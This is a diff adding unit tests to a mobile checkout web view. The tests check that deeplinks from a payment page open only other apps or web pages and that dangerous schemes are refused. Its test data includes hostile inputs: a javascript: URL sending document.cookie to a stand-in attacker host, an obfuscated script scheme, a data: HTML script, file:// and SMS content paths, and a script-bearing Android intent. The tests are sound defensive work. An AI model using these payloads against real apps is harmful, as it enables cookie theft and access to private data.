@@ -1,6 +1,7 @@
 import fc from 'fast-check';
 import { BankData } from '../../model/sortSearchModel';
-import { captureLog } from '../../platform/log';
+import { captureLog, loggedLine } from '../../platform/log';
+import { parseWebAddress } from '../../utils/web_address';
 import type { PageHandle, RouteOpener, UrlLauncher } from '../web_policy';
 import {
   checkoutHandOuts,
@@ -351,6 +352,59 @@ describe('checkout load start on the in-app page', () => {
     await loadStart('https://kbank.kplus/successpayment?orderCode=A1', harness);
     expect(harness.events).toEqual(['default https://kbank.kplus:/successpayment?orderCode=A1']);
     expect(harness.lines.at(-1)).toBe('checkout load start ended : Error at https://kbank.kplus');
+  });
+
+  // The wallet's address comes from the page: only another app's or a web page leaves the app.
+  test.each<[string, string, string[]]>([
+    ['another app', 'tmn://pay?x=1', ['default tmn://pay?x=1', 'first page']],
+    [
+      'a web page',
+      'https://wallet.example/pay',
+      ['default https://wallet.example/pay', 'first page'],
+    ],
+    [
+      'a web page over http',
+      'HTTP://wallet.example/',
+      ['default HTTP://wallet.example/', 'first page'],
+    ],
+    ['the phone’s files', 'file:///data/data/com.pellixerp.shop/shared_prefs/a.xml', []],
+    ['a content provider', 'content://sms/inbox', []],
+    ['a script', 'javascript:fetch("//evil.example/?"+document.cookie)', []],
+    ['a script behind spaces and a tab', ' \tjava\tscript:alert(1)', []],
+    ['data', 'data:text/html,<script>alert(1)</script>', []],
+    ['a browser page', 'chrome://settings', []],
+    ['about:', 'about:blank', []],
+    [
+      'an Android intent, as its app',
+      'intent://pay#Intent;scheme=tmn;package=th.co.wallet;end',
+      ['default tmn://pay', 'first page'],
+    ],
+    ['the app’s own links', 'ternova://webviewpage?linkweb=https://evil.example/', []],
+  ])('the wallet’s deeplink to %s', async (_case, target, events) => {
+    const harness = checkout();
+    const text = `https://pay.ascendmoney.example/go?deeplink=${encodeURIComponent(target)}`;
+    await loadStart(text, harness);
+    expect(harness.events).toEqual(events);
+    const { scheme } = parseWebAddress(target);
+    expect(harness.lines).toEqual([
+      'ddddddd : pay.ascendmoney.example',
+      'urllink : ' + text,
+      'linkdeep : ' + loggedLine(target),
+      ...(events.length === 0 ? [`linkdeep dropped, scheme : ${scheme}`] : []),
+    ]);
+  });
+
+  test('the wallet’s deeplink to an Android intent naming a script: nothing handed out', async () => {
+    const harness = checkout();
+    const target = 'intent:alert(1)#Intent;scheme=javascript;end';
+    await loadStart(
+      `https://pay.ascendmoney.example/go?deeplink=${encodeURIComponent(target)}`,
+      harness,
+    );
+    expect(harness.events).toEqual([]);
+    expect(harness.lines.at(-1)).toBe(
+      'checkout load start : intent address refused, a refused scheme : javascript',
+    );
   });
 
   const NO_APP = 'checkout load start : no app for an address without a scheme';
